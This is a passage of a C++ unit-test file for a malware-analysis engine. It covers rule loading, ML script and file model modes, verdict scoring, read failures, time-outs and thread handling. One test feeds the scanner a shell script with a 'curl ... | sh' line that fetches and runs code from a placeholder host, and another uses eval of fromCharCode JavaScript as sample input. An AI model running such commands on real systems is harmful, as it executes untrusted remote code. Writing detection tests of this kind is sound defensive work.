/*
 * Tests engines from construction to verdict, mostly through Analyze and AnalyzeFile. Rules and
 * models are made small enough that the expected detections can be read off them: a rule on one
 * fact, or a model that gives one fixed probability. Scripted byte sources control what each read
 * returns and when, which lets the tests provoke short reads, errors, time-outs and overlapping
 * analyses. Analyses run on worker threads and may outlast the call that started them, so whatever
 * a held source captures is shared, and those tests wait for the source to be dropped before they
 * end.
 */
#include "internal/engine/engine.h"

#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <mutex>
#include <set>
#include <thread>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "internal/base/hash.h"
#include "internal/base/testing/temp_dir.h"
#include "internal/engine/engine_state.h"
#include "internal/engine/pipeline.h"
#include "internal/engine/ml_testing.h"
#include "internal/engine/mlfeatures.h"
#include "internal/engine/mlscript.h"

namespace engine {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;

// The second rule asks for a fact that does not exist, so it loads as inactive: one active rule
// and one inactive one.
const char* kRules = R"({"schema": 1, "version": 7, "rules": [
  {"id": "SVHE-T-ELF", "title": "elf file", "severity": "high", "weight": 20, "tags": ["x"],
   "match": {"all": [{"fact": "file.type", "eq": "elf"}]}},
  {"id": "SVHE-T-GONE", "title": "missing fact", "severity": "low", "weight": 5,
   "match": {"fact": "nothing.here", "eq": 1}}]})";

Engine testEngine() { return *New(kRules); }

// The process id and the object's own address make the name, so neither parallel test processes
// nor two directories alive in one test collide. The destructor deletes the tree, so a copy would
// remove it under the original.
struct tempDir {
  fs::path path = fs::temp_directory_path() / ("engine-test-" + std::to_string(::getpid()) + "-" +
                                               std::to_string(reinterpret_cast<uintptr_t>(this)));
  tempDir() { fs::create_directories(path); }
  ~tempDir() { fs::remove_all(path); }
  // The temporary stream closes at the end of its statement, so the bytes are in the file before
  // the path is returned.
  std::string write(const std::string& name, const std::string& bytes) const {
    std::ofstream(path / name, std::ios::binary) << bytes;
    return (path / name).string();
  }
};

std::string fixture(const std::string& name) { return base::testing::ReadFile(std::string(TESTDATA_DIR) + "/" + name); }

TEST(Engine, ConstructorsAndAccessors) {
  Engine e = testEngine();
  EXPECT_EQ(e.RulesVersion(), "7");
  EXPECT_EQ(e.ActiveRules(), 1u);
  ASSERT_EQ(e.InactiveRules().size(), 1u);
  EXPECT_EQ(e.InactiveRules()[0].ID, "SVHE-T-GONE");
  EXPECT_EQ(e.MLModel(), "");
  EXPECT_EQ(e.ScriptModelMode(), "off");
  EXPECT_FALSE(New("{}"));
  EXPECT_FALSE(NewWithIndicators(kRules, std::string_view("not json")));
  EXPECT_TRUE(NewWithIndicators(kRules, std::nullopt));
  // A model file that does not load refuses the whole package.
  base::Result<Engine> bad = NewFromParts(kRules, std::nullopt, std::string_view("x"), std::nullopt);
  ASSERT_FALSE(bad);
  // rfind with position 0 can match only at the start, which makes this a prefix test; the
  // loader's own detail follows the prefix.
  EXPECT_EQ(bad.error().message().rfind("modelo ML ilegible: ", 0), 0u);
  EXPECT_TRUE(NewFromParts(kRules, std::nullopt, std::nullopt, std::nullopt));
}

// Notes each call as "id:language", which shows both the order of the models and what language
// they were given. The vector belongs to the test, must outlive the engine, and is written without
// a lock, so one analysis at a time.
class fakeModel : public scoringModel {
 public:
  explicit fakeModel(std::string id, std::vector<std::string>* calls) : id_(std::move(id)), calls_(calls) {}
  const std::string& id() const override { return id_; }
  MLScore score(const modelInput& in) const override {
    calls_->push_back(id_ + ":" + std::string(in.language));
    // The same 0.95 at level "malicious" whatever the input, so differences between the two
    // models' effects come from the engine.
    return MLScore{id_, 0.95, 0.5, 0.9, "malicious", {}};
  }

 private:
  std::string id_;
  std::vector<std::string>* calls_;
};

TEST(Engine, ScriptModelModes) {
  std::vector<std::string> calls;
  // The constructors take model files, not model objects, so a fake goes straight into a copy of
  // the state.
  auto state = std::make_shared<engineState>(testEngine().state());
  state->scriptML = std::make_shared<fakeModel>("script-m", &calls);
  Engine e(state);
  EXPECT_EQ(e.ScriptModelMode(), "report");
  EXPECT_EQ(e.WithScriptModel("enforce").ScriptModelMode(), "enforce");
  EXPECT_EQ(e.WithScriptModel("off").ScriptModelMode(), "off");
  // Modes are case-sensitive, and unknown text falls back to "report".
  EXPECT_EQ(e.WithScriptModel("Enforce").ScriptModelMode(), "report");
  EXPECT_EQ(e.WithScriptModel("enforce").ActiveRules(), 1u);
}

TEST(Engine, ModelsRunOnTheirTypesScriptFirst) {
  std::vector<std::string> calls;
  auto state = std::make_shared<engineState>(testEngine().state());
  state->ml = std::make_shared<fakeModel>("file-m", &calls);
  state->scriptML = std::make_shared<fakeModel>("script-m", &calls);
  Engine e(state);
  // The size must match the text: 10 bytes for the first line and 8 for the second make 18.
  Result script = e.Analyze(MemorySource("#!/bin/sh\necho hi\n"), 18, "/tmp/a.sh", {});
  EXPECT_THAT(calls, ElementsAre("script-m:", "file-m:shell"));  // the file model reads the script language
  ASSERT_TRUE(script.ScriptML && script.ML);
  EXPECT_EQ(script.ML->Model, "file-m");
  // The script model only reports; the file model enforces.
  EXPECT_EQ(script.Verdict, "malicious");
  // The score is the file model's probability in hundredths: 0.95 gives 95.
  EXPECT_EQ(script.Score, 95);
  EXPECT_EQ(script.Detections[0].ID, "SVHE-ML");

  calls.clear();
  Result pdf = e.Analyze(MemorySource(fixture("format/hello.pdf")), 315, "/tmp/a.pdf", {});
  // Neither model is even called for a PDF, rather than being called and its score dropped.
  EXPECT_THAT(calls, ElementsAre());
  EXPECT_FALSE(pdf.ML || pdf.ScriptML);
}

// The rule looks only at the file name, so the path alone decides whether it fires on the same
// script.
const char* kScriptRules = R"({"schema": 1, "version": 8, "rules": [
  {"id": "SVHE-T-MARK", "title": "marked", "severity": "high", "weight": 70,
   "match": {"fact": "path.basename", "eq": "marked.sh"}}]})";

// A model file whose every vector scores probability p.
std::string constantModel(bool script, double p, double suspicious = 0.5, double malicious = 0.9) {
  // A single leaf holds the log-odds of p, which the logistic function turns back into p: for 0.7
  // the leaf is log(0.7/0.3), about 0.847, and 1/(1+e^-0.847) is 0.7. So p must lie strictly
  // between 0 and 1. The feature set and names are those of the model kind, as the loaders check
  // them.
  mlModel m = testing::modelOver(script ? "svml-script-features-1" : "svml-features-1",
                                 script ? mlScriptFeatureNames() : MLFeatureNames(),
                                 {testing::leafTree(std::log(p / (1 - p)))}, suspicious, malicious);
  m.ID = script ? "script-model" : "file-model";
  return testing::modelFile(m);
}

Engine modelEngine(std::string_view rules, double fileP, double scriptP, std::string_view mode = "report") {
  base::Result<Engine> e =
      NewFromParts(rules, std::nullopt, constantModel(false, fileP), constantModel(true, scriptP));
  // ASSERT macros need a function returning void; an exception also fails the test, with the
  // loader's message.
  if (!e) throw std::runtime_error(e.error().message());
  return e->WithScriptModel(mode);
}

Result analyzeText(const Engine& e, const std::string& text, const std::string& name) {
  return e.Analyze(MemorySource(text), static_cast<int64_t>(text.size()), name, {});
}

const std::string kShell = "#!/bin/sh\necho hola\n";

TEST(EngineModels, BelowThresholdsOnlyReport) {
  // Both probabilities lie below the suspicious threshold of 0.5, so the scores appear in the
  // result but cause no detection and carry an empty level.
  Engine e = modelEngine(kRules, 0.2, 0.3);
  EXPECT_EQ(e.MLModel(), "file-model");
  EXPECT_EQ(e.ScriptModelMode(), "report");
  Result r = analyzeText(e, kShell, "/tmp/a.sh");
  EXPECT_EQ(r.Verdict, "clean");
  EXPECT_TRUE(r.Detections.empty());
  ASSERT_TRUE(r.ML && r.ScriptML);
  EXPECT_EQ(r.ML->Probability, 0.2);
  EXPECT_EQ(r.ML->Level, "");
  EXPECT_EQ(r.ScriptML->Model, "script-model");
  // Members of other types get no model.
  Result pdf = e.Analyze(MemorySource(fixture("format/hello.pdf")), 315, "/tmp/a.pdf", {});
  EXPECT_FALSE(pdf.ML || pdf.ScriptML);
}

// One run: the two models' fixed probabilities, the script mode and the path, then the outcome.
// The ids are compared in order, so a change in how detections are sorted fails here too.
struct verdictCase {
  std::string name;
  double fileP, scriptP;
  std::string mode, path;
  std::string verdict;
  int64_t score;
  std::vector<std::string> ids;
};

TEST(EngineModels, VerdictsThroughAnalyze) {
  // The thresholds are 0.5 for suspicious and 0.9 for malicious, so 0.1 stays silent, 0.7 is
  // suspicious and 0.95 malicious. A path under /usr/bin lowers the file model's verdict but
  // leaves its score at 95. In "report" mode the script model alone reaches at most suspicious
  // with 44; "enforce" lifts that to malicious with 95. The last two rows show two suspicious
  // findings adding up to malicious while the score stays at 70.
  const std::vector<verdictCase> cases = {
      {"file suspicious", 0.7, 0.1, "report", "/tmp/a.sh", "suspicious", 70, {"SVHE-ML"}},
      {"file malicious", 0.95, 0.1, "report", "/tmp/a.sh", "malicious", 95, {"SVHE-ML"}},
      {"system file demoted", 0.95, 0.1, "report", "/usr/bin/a.sh", "suspicious", 95, {"SVHE-ML"}},
      {"script capped in report", 0.1, 0.95, "report", "/tmp/a.sh", "suspicious", 44, {"SVHE-ML-SCRIPT"}},
      {"script enforcing", 0.1, 0.95, "enforce", "/tmp/a.sh", "malicious", 95, {"SVHE-ML-SCRIPT"}},
      {"script off", 0.1, 0.95, "off", "/tmp/a.sh", "clean", 0, {}},
      {"script then file", 0.7, 0.95, "report", "/tmp/a.sh", "malicious", 70, {"SVHE-ML-SCRIPT", "SVHE-ML"}},
      {"rules suspicious then file suspicious, system file", 0.7, 0.1, "report", "/usr/bin/marked.sh", "malicious",
       70, {"SVHE-ML", "SVHE-T-MARK"}},
  };
  for (const verdictCase& c : cases) {
    Engine e = modelEngine(kScriptRules, c.fileP, c.scriptP, c.mode);
    Result r = analyzeText(e, kShell, c.path);
    EXPECT_EQ(r.Verdict, c.verdict) << c.name;
    EXPECT_EQ(r.Score, c.score) << c.name;
    std::vector<std::string> ids;
    for (const Detection& d : r.Detections) ids.push_back(d.ID);
    EXPECT_EQ(ids, c.ids) << c.name;
    // The script score is present even at 0.1, where it causes no detection; only "off" removes
    // it.
    EXPECT_EQ(r.ScriptML.has_value(), c.mode != "off") << c.name;
    EXPECT_TRUE(r.ML) << c.name;
  }
  Result enforced = analyzeText(modelEngine(kScriptRules, 0.1, 0.95, "enforce"), kShell, "/tmp/a.sh");
  ASSERT_EQ(enforced.Detections.size(), 1u);
  // The same probability of 0.95 gives a different severity by mode: critical when enforcing, high
  // when only reporting.
  EXPECT_EQ(enforced.Detections[0].Severity, "critical");
  Result reported = analyzeText(modelEngine(kScriptRules, 0.1, 0.95), kShell, "/tmp/a.sh");
  EXPECT_EQ(reported.Detections[0].Severity, "high");
  EXPECT_EQ(reported.Detections[0].Title, "Clasificador de scripts por su forma");
}

TEST(EngineModels, ThreadsSharingAnEngineAgree) {
  Engine e = modelEngine(kRules, 0.7, 0.95);
  std::string script;
  for (int i = 0; i < 50; ++i) script += "eval(String.fromCharCode(104, 105)); WScript.Sleep(" + std::to_string(i) + ");\n";
  const Result want = analyzeText(e, script, "/tmp/a.js");
  std::vector<Result> got(8);
  {
    // The threads join as this block closes, so got is complete before it is compared. Each thread
    // writes its own element, which needs no lock, and i is captured by value because the loop
    // goes on changing it.
    std::vector<std::jthread> threads;
    for (size_t i = 0; i < got.size(); ++i) threads.emplace_back([&, i] { got[i] = analyzeText(e, script, "/tmp/a.js"); });
  }
  for (const Result& r : got) {
    EXPECT_EQ(r.Verdict, want.Verdict);
    EXPECT_EQ(r.Score, want.Score);
    EXPECT_EQ(r.ML, want.ML);
    EXPECT_EQ(r.ScriptML, want.ScriptML);
  }
}

TEST(AnalyzeFile, OpeningFailures) {
  tempDir dir;
  const std::string target = dir.write("target", "data");
  fs::create_symlink(target, dir.path / "link");
  fs::create_directory(dir.path / "sub");
  // Opening a fifo for reading can block until a writer appears, so this case would hang, not just
  // fail, if the file were opened the plain way.
  ASSERT_EQ(::mkfifo((dir.path / "fifo").c_str(), 0600), 0);
  const std::string unreadable = dir.write("secret", "data");
  // A file of holes only has a size but no blocks on the disk, like a cloud-only placeholder.
  const std::string sparse = dir.write("sparse", "");
  fs::resize_file(sparse, 1 << 20);
  ::chmod(unreadable.c_str(), 0);
  struct Case {
    std::string path;
    std::string note;
  } cases[] = {
      {(dir.path / "missing").string(), "El archivo no existe."},
      {(dir.path / "link").string(), "No se analizan enlaces simbólicos."},
      {(dir.path / "sub").string(), "La ruta no es un archivo regular."},
      {(dir.path / "fifo").string(), "La ruta no es un archivo regular."},
      {sparse, "El archivo solo está en la nube; no se descarga para analizarlo."},
  };
  Engine e = testEngine();
  for (const Case& c : cases) {
    Result r = e.AnalyzeFile(c.path, {});
    EXPECT_THAT(r.Notes, ElementsAre(c.note)) << c.path;
    EXPECT_EQ(r.Verdict, "unknown");
    EXPECT_EQ(r.FileType, "unknown");
    EXPECT_TRUE(r.Partial);
    EXPECT_EQ(r.SHA256, "");
  }
  // Root may read a file of mode 0, so the permission note can be expected only for other users.
  if (::geteuid() != 0) {
    EXPECT_THAT(e.AnalyzeFile(unreadable, {}).Notes, ElementsAre("No hay permiso para leer el archivo."));
  }
}

TEST(AnalyzeFile, EmptyFileIsAnalysed) {
  tempDir dir;
  Result r = testEngine().AnalyzeFile(dir.write("empty", ""), {});
  // Size zero is a valid input, not a failed read: the hash is that of no bytes and there is no
  // note.
  EXPECT_EQ(r.SHA256, base::Sha256Hex(""));
  EXPECT_THAT(r.Notes, ElementsAre());
}

TEST(AnalyzeFile, RulesAndHash) {
  tempDir dir;
  const std::string elf = fixture("elf/tiny-static");
  Result r = testEngine().AnalyzeFile(dir.write("tiny", elf), {});
  EXPECT_EQ(r.FileType, "elf");
  EXPECT_EQ(r.SHA256, base::Sha256Hex(elf));
  // The inactive rule takes no part, so the one detection must come from the ELF rule.
  ASSERT_EQ(r.Detections.size(), 1u);
  EXPECT_EQ(r.Detections[0].ID, "SVHE-T-ELF");
  EXPECT_THAT(r.Detections[0].Tags, ElementsAre("x"));
  EXPECT_THAT(r.Detections[0].Evidence, ElementsAre("file.type = elf"));
  EXPECT_EQ(r.Verdict, "suspicious");
  EXPECT_EQ(r.Score, 32);
  EXPECT_FALSE(r.Partial);
}

// The members' detections reach the archive's result, labelled with the
// member's path; the same rule on a second member adds nothing.
TEST(Analyze, MemberFindingsJoinTheResult) {
  const std::string zip = fixture("members/nested.zip");
  Result r = testEngine().Analyze(MemorySource(zip), static_cast<int64_t>(zip.size()), "/dl/nested.zip", {});
  EXPECT_EQ(r.FileType, "zip");
  EXPECT_EQ(r.Verdict, "suspicious");
  // The one ELF match inside the archive scores 32, as a bare ELF file does in RulesAndHash.
  EXPECT_EQ(r.Score, 32);
  EXPECT_FALSE(r.Partial);
  ASSERT_EQ(r.Detections.size(), 1u);
  EXPECT_EQ(r.Detections[0].ID, "SVHE-T-ELF");
  // The label joins the names at each level of nesting: evil.elf lies in inner.zip, which lies in
  // the archive analysed.
  EXPECT_THAT(r.Detections[0].Evidence, ElementsAre("miembro inner.zip/evil.elf: file.type = elf"));
}

TEST(AnalyzeFile, LargerThanMaxBytes) {
  tempDir dir;
  const std::string elf = fixture("elf/tiny-static");
  Result r = testEngine().AnalyzeFile(dir.write("tiny", elf), {.MaxBytes = 100});
  // A hash of the first 100 bytes would not be the file's hash, so none is given.
  EXPECT_EQ(r.SHA256, "");
  EXPECT_TRUE(r.Partial);
  EXPECT_THAT(r.Notes, ElementsAre("El archivo supera el límite de lectura; solo se inspeccionó su inicio."));
}

// A source that claims more bytes than it has, as a file that shrank after it was opened.
TEST(Analyze, ShortSourceAndNegativeSize) {
  Engine e = testEngine();
  EXPECT_THAT(e.Analyze(MemorySource("abc"), 10, "x", {}).Notes,
              ElementsAre("No se pudo leer el archivo; no se emite veredicto de limpieza."));
  EXPECT_THAT(e.Analyze(MemorySource("abc"), -1, "x", {}).Notes, ElementsAre("Tamaño de archivo inválido."));
  // The size given rules, not the source's length: only the first three of six bytes are analysed,
  // and that is no fault.
  Result partial = e.Analyze(MemorySource("abcdef"), 3, "x", {});
  EXPECT_THAT(partial.Notes, ElementsAre());
  EXPECT_EQ(partial.SHA256, base::Sha256Hex("abc"));
}

// Hands each read to a function the test supplies. It must be set before the first read, since
// calling an empty std::function throws. It runs on the analysis's thread, so what it captures
// must live as long as the analysis, not just the call.
class scriptedSource : public ByteSource {
 public:
  std::function<readResult(std::span<char>, int64_t)> read;
  readResult ReadAt(std::span<char> b, int64_t off) const override { return read(b, off); }
};

std::shared_ptr<const ByteSource> scripted(std::function<ByteSource::readResult(std::span<char>, int64_t)> f) {
  auto s = std::make_shared<scriptedSource>();
  s->read = std::move(f);
  return s;
}

TEST(Analyze, ReadOutcomes) {
  using rs = ByteSource::readStatus;
  Engine e = testEngine();
  // An error that comes with the last bytes is ignored.
  Result last = e.Analyze(scripted([](std::span<char> b, int64_t) {
                            std::fill(b.begin(), b.end(), 'a');
                            return ByteSource::readResult{b.size(), rs::failed};
                          }),
                          4, "x", {});
  // All four bytes came with the failed status, and the hash shows they were used.
  EXPECT_EQ(last.SHA256, base::Sha256Hex("aaaa"));
  // No progress without an error is a failure, not an endless loop.
  Result stuck = e.Analyze(scripted([](std::span<char>, int64_t) { return ByteSource::readResult{0, rs::ok}; }), 4,
                           "x", {});
  EXPECT_THAT(stuck.Notes, ElementsAre("No se pudo leer el archivo; no se emite veredicto de limpieza."));
  Result thrown = e.Analyze(scripted([](std::span<char>, int64_t) -> ByteSource::readResult { throw 1; }), 4, "x", {});
  // The source throws an int, which is no std::exception, so only a handler that catches
  // everything can turn it into this note.
  EXPECT_THAT(thrown.Notes, ElementsAre("El análisis falló de forma inesperada; no se emite veredicto de limpieza."));
}

// Reads that deliver a little at a time, across the first chunk and the rest,
// put every byte at its offset; a source that ends early fails the read.
TEST(Analyze, PiecewiseReadsKeepEveryByte) {
  using rs = ByteSource::readStatus;
  // Three MiB plus 7 bytes, so the input does not end on a round chunk boundary.
  const size_t claimed = (3 << 20) + 7;
  std::string want(claimed, '\0');
  // i * 31 alone repeats every 256 bytes; adding i / 4099 shifts the pattern as it goes, so a
  // piece put at a wrong offset changes the hash even when it is off by a multiple of 256.
  for (size_t i = 0; i < want.size(); ++i) want[i] = static_cast<char>(i * 31 + i / 4099);
  auto source = [&want](size_t ends) {
    return scripted([&want, ends](std::span<char> b, int64_t off) {
      const auto from = static_cast<size_t>(off);
      // Pieces vary from 1000 to 5999 bytes with the offset, cut by the buffer and by what is
      // left: offset 0 gives 1000 bytes, offset 1000 gives 2000 and offset 3000 gives 4000. The
      // subtraction is unsigned, so from must not pass ends.
      const size_t n = std::min({b.size(), size_t{1000} + from % 5000, ends - from});
      std::copy_n(want.data() + from, n, b.data());
      // The end is reported together with the last bytes. That is fine when the claimed size has
      // been reached, and a failed read when it has not.
      return ByteSource::readResult{n, from + n == ends ? rs::endOfData : rs::ok};
    });
  };
  Engine e = testEngine();
  EXPECT_EQ(e.Analyze(source(claimed), claimed, "x", {}).SHA256, base::Sha256Hex(want));
  // The source ends halfway through the claimed size.
  Result cut = e.Analyze(source(claimed / 2), claimed, "x", {});
  EXPECT_THAT(cut.Notes, ElementsAre("No se pudo leer el archivo; no se emite veredicto de limpieza."));
}

// The flag is raised as the last bytes arrive: the read completes, and the
// facts extraction meets the deadline, which keeps the hash but gives no verdict.
TEST(Analyze, DeadlineDuringFactsExtraction) {
  auto cancel = std::make_shared<std::atomic<bool>>(false);
  auto source = scripted([cancel](std::span<char> b, int64_t) {
    std::fill(b.begin(), b.end(), 'a');
    cancel->store(true);
    return ByteSource::readResult{b.size(), ByteSource::readStatus::ok};
  });
  // Calls analyze directly to pass in its own cancel flag, so the deadline falls at an exact point
  // and not after some elapsed time.
  Result r = analyze(testEngine(), cancel, *source, 4, "x", nullptr, withDefaults({}));
  EXPECT_THAT(r.Notes, ElementsAre("Se agotó el tiempo de análisis; no se emite veredicto de limpieza."));
  EXPECT_EQ(r.SHA256, base::Sha256Hex("aaaa"));
  EXPECT_EQ(r.Verdict, "unknown");
  EXPECT_EQ(r.FileType, "unknown");
  EXPECT_TRUE(r.Partial);
}

TEST(Analyze, RecheckNote) {
  // A source in memory cannot change, so the test passes its own recheck function, which always
  // reports a change; its text must become the note.
  Result r = analyzeBounded(testEngine(), MemorySource("abc"), 3, "x",
                            [] { return std::optional<std::string>("El archivo cambió durante la lectura."); },
                            withDefaults({}));
  EXPECT_THAT(r.Notes, ElementsAre("El archivo cambió durante la lectura."));
}

TEST(AnalyzeFile, ChangeDuringReadIsNoticed) {
  tempDir dir;
  const std::string path = dir.write("grows", std::string(3 << 20, 'a'));
  // The first chunk is read, then the file grows before the second read.
  Engine e = testEngine();
  std::atomic<bool> stop{false};
  // Appends a byte about every 50 microseconds, reopening the file each time, so that a growth is
  // likely to fall within a 3 MiB read.
  std::thread writer([&] {
    while (!stop) {
      std::ofstream(path, std::ios::app) << "b";
      std::this_thread::sleep_for(std::chrono::microseconds(50));
    }
  });
  bool changed = false;
  // Whether the file grows during a given read is a race, so up to twenty analyses may try. A
  // failed read counts as noticing the change as well.
  for (int i = 0; i < 20 && !changed; ++i) {
    Result r = e.AnalyzeFile(path, {});
    changed = !r.Notes.empty() && (r.Notes[0] == "El archivo cambió durante la lectura." ||
                                   r.Notes[0] == "No se pudo leer el archivo; no se emite veredicto de limpieza.");
  }
  // The flag must be set before the join, or the writer would loop for ever.
  stop = true;
  writer.join();
  EXPECT_TRUE(changed);
}

TEST(Analyze, DeadlineAnswerWithinGraceIsReturned) {
  using rs = ByteSource::readStatus;
  // One byte per read, slowly: the worker sees the flag at its next read.
  auto slow = scripted([](std::span<char> b, int64_t) {
    std::this_thread::sleep_for(std::chrono::milliseconds(1));
    b[0] = 'a';
    return ByteSource::readResult{1, rs::ok};
  });
  const auto start = std::chrono::steady_clock::now();
  // At one byte per millisecond the 100000 bytes would take at least 100 seconds, so the 50-ms
  // time-out is what ends this read.
  Result r = testEngine().Analyze(slow, 100000, "x", {.Timeout = std::chrono::milliseconds(50)});
  // The time-out and the 250-ms grace add up to 300 ms; returning sooner shows that the worker
  // answered by itself within the grace.
  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::milliseconds(300));
  // The worker's own answer, a read cut short, is returned instead of the time-out note.
  EXPECT_THAT(r.Notes, ElementsAre("No se pudo leer el archivo; no se emite veredicto de limpieza."));
}

// A read that waits until released, whatever it is asked for.
std::shared_ptr<const ByteSource> heldRead(std::shared_ptr<std::atomic<bool>> release) {
  // The wait ignores any time-out. The flag is held by shared pointer because the read can still
  // be running after the caller's Analyze has returned.
  return scripted([release](std::span<char> b, int64_t) {
    while (!release->load()) std::this_thread::sleep_for(std::chrono::milliseconds(5));
    std::fill(b.begin(), b.end(), 'a');
    return ByteSource::readResult{b.size(), ByteSource::readStatus::ok};
  });
}

// Waits until a late analysis has let go of its source, which it does only
// when it is done, so that no test leaves an analysis running at its end.
void waitUntilDropped(std::weak_ptr<const ByteSource> source) {
  // The limit keeps a stuck analysis from hanging the whole test run.
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
  while (!source.expired() && std::chrono::steady_clock::now() < deadline)
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  // A fatal assertion returns only from this function, so callers use it as their last step.
  ASSERT_TRUE(source.expired()) << "a late analysis is still running";
}

TEST(Analyze, LateWorkerIsNotWaitedFor) {
  auto release = std::make_shared<std::atomic<bool>>(false);
  std::shared_ptr<const ByteSource> stubborn = heldRead(release);
  // A weak pointer watches the source without keeping it alive.
  const std::weak_ptr<const ByteSource> watched = stubborn;
  // The time-out leaves the worker ample time to start and enter the read even
  // on a loaded machine; a worker that sees the flag before its first read
  // answers within the grace period instead.
  const auto start = std::chrono::steady_clock::now();
  // The source is moved in so that the test keeps no reference; otherwise it would never expire
  // and waitUntilDropped would fail.
  Result r = testEngine().Analyze(std::move(stubborn), 10, "x", {.Timeout = std::chrono::milliseconds(300)});
  const auto took = std::chrono::steady_clock::now() - start;
  release->store(true);
  // Time-out plus the 250-ms grace; the read is released only after Analyze
  // returned, so returning at all shows the worker was not waited for.
  EXPECT_GE(took, std::chrono::milliseconds(550));
  // Leaves one second of slack above the 550 ms for a loaded machine.
  EXPECT_LT(took, std::chrono::milliseconds(1550));
  EXPECT_THAT(r.Notes, ElementsAre("Se agotó el tiempo de análisis; no se emite veredicto de limpieza."));
  waitUntilDropped(watched);
}

size_t threadCount() {
  // Linux lists one entry per thread of the process in this directory.
  return static_cast<size_t>(std::distance(fs::directory_iterator("/proc/self/task"), fs::directory_iterator()));
}

// A source of bytes that notes which kernel thread read it.
std::shared_ptr<const ByteSource> noteReader(std::string bytes, std::shared_ptr<std::set<pid_t>> readers,
                                             std::shared_ptr<std::mutex> mu) {
  return scripted([bytes = std::move(bytes), readers, mu](std::span<char> b, int64_t off) {
    {
      // The set is shared by sources that may be read on different threads.
      std::lock_guard lock(*mu);
      readers->insert(::gettid());
    }
    // Relies on off not passing the end, since the subtraction is unsigned; the callers claim
    // exactly the size of the bytes.
    const size_t n = std::min(b.size(), bytes.size() - static_cast<size_t>(off));
    std::copy_n(bytes.data() + off, n, b.data());
    return ByteSource::readResult{n, ByteSource::readStatus::ok};
  });
}

TEST(Analyze, SequentialAnalysesReuseThreads) {
  Engine e = testEngine();
  auto readers = std::make_shared<std::set<pid_t>>();
  auto mu = std::make_shared<std::mutex>();
  // Runs one analysis first, so that threads started on first use are already in the count.
  e.Analyze(MemorySource("warm up"), 7, "x", {});
  const size_t before = threadCount();
  for (int i = 0; i < 200; ++i) {
    const std::string bytes = "file " + std::to_string(i);
    Result r = e.Analyze(noteReader(bytes, readers, mu), static_cast<int64_t>(bytes.size()), "x", {});
    // The hash ties each result to its own input, so a reused thread that carried over earlier
    // bytes would show.
    ASSERT_EQ(r.SHA256, base::Sha256Hex(bytes));
  }
  // Kernel thread ids are not handed out again soon, so one id per analysis
  // would show here as 200.
  EXPECT_LE(readers->size(), 2u);
  // One thread more than after the warm-up is allowed; a thread started and kept for each analysis
  // would add 200.
  EXPECT_LE(threadCount(), before + 1);
}

TEST(Analyze, StuckWorkerDoesNotDelayTheNext) {
  Engine e = testEngine();
  auto release = std::make_shared<std::atomic<bool>>(false);
  std::shared_ptr<const ByteSource> stubborn = heldRead(release);
  const std::weak_ptr<const ByteSource> watched = stubborn;
  Result late = e.Analyze(std::move(stubborn), 10, "x", {.Timeout = std::chrono::milliseconds(100)});
  EXPECT_THAT(late.Notes, ElementsAre("Se agotó el tiempo de análisis; no se emite veredicto de limpieza."));
  // The first worker is still stuck in its read.
  for (int i = 0; i < 5; ++i) {
    const auto start = std::chrono::steady_clock::now();
    Result r = e.Analyze(MemorySource("quick"), 5, "x", {.Timeout = std::chrono::seconds(20)});
    // The 5 seconds lie well below the 20-second time-out, so an analysis queued behind the stuck
    // one fails here.
    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(5));
    EXPECT_EQ(r.SHA256, base::Sha256Hex("quick"));
  }
  // Released only after the loop, so the first worker is held during all five analyses.
  release->store(true);
  waitUntilDropped(watched);
}

// The process ends while an analysis its caller gave up on is still running:
// the exit waits for it instead of pulling what it uses from under it.
TEST(Analyze, ExitWhileAnAnalysisIsLate) {
  // This style starts the test program afresh for the child. A plain fork would copy only the
  // calling thread and leave the child without the worker threads the parent already has.
  GTEST_FLAG_SET(death_test_style, "threadsafe");
  // The second analysis times out after 50 ms with its read still held. Releasing it just before
  // std::exit lets it run on while the process shuts down; a crash there would end the child by a
  // signal instead of with code 0.
  EXPECT_EXIT(
      {
        Engine e = testEngine();
        const std::string script = "#!/bin/sh\ncurl -s http://example.invalid/x | sh\n";
        e.Analyze(MemorySource(script), static_cast<int64_t>(script.size()), "x.sh", {});
        auto release = std::make_shared<std::atomic<bool>>(false);
        e.Analyze(heldRead(release), 1 << 20, "x.sh", {.Timeout = std::chrono::milliseconds(50)});
        release->store(true);
        std::exit(0);
      },
      ::testing::ExitedWithCode(0), "");
}

TEST(Analyze, ConcurrentAnalysesEachRunAtOnce) {
  constexpr int kCallers = 16;
  Engine e = testEngine();
  // Every analysis of the first round waits in its read until all callers'
  // analyses are reading: analyses queued behind one another would never get
  // there.
  auto reading = std::make_shared<std::atomic<int>>(0);
  // Starts true and is cleared by any reader whose wait runs out before all sixteen have arrived.
  auto allMet = std::make_shared<std::atomic<bool>>(true);
  std::vector<std::thread> callers;
  // Each thread writes only its own element. These are ints because the packed bits of a vector of
  // bool share bytes and could not be written from several threads at once.
  std::vector<int> wrong(kCallers, 0);
  for (int c = 0; c < kCallers; ++c) {
    callers.emplace_back([&, c] {
      const std::string first = "caller " + std::to_string(c);
      // The captures of this lambda are const inside it, so the flag sits behind a pointer to be
      // changeable. It makes each source count once: further reads of the same source would
      // otherwise push the counter to sixteen with callers still missing.
      auto meet = scripted([first, reading, allMet, met = std::make_shared<bool>(false)](std::span<char> b,
                                                                                        int64_t off) {
        if (!*met) {
          *met = true;
          reading->fetch_add(1);
          // Ten seconds is less than the 30-second time-out below, so analyses that queue show up
          // as allMet being false and not as timed-out results.
          const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
          while (reading->load() < kCallers && std::chrono::steady_clock::now() < deadline) {
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
          }
          if (reading->load() < kCallers) allMet->store(false);
        }
        const size_t n = std::min(b.size(), first.size() - static_cast<size_t>(off));
        std::copy_n(first.data() + off, n, b.data());
        return ByteSource::readResult{n, ByteSource::readStatus::ok};
      });
      Result r = e.Analyze(meet, static_cast<int64_t>(first.size()), "x", {.Timeout = std::chrono::seconds(30)});
      if (r.SHA256 != base::Sha256Hex(first)) ++wrong[c];
      // The second round runs without the meeting point, so analyses of different callers start
      // and end in varied order; each must still return the hash of its own bytes.
      for (int i = 0; i < 20; ++i) {
        const std::string bytes = first + " file " + std::to_string(i);
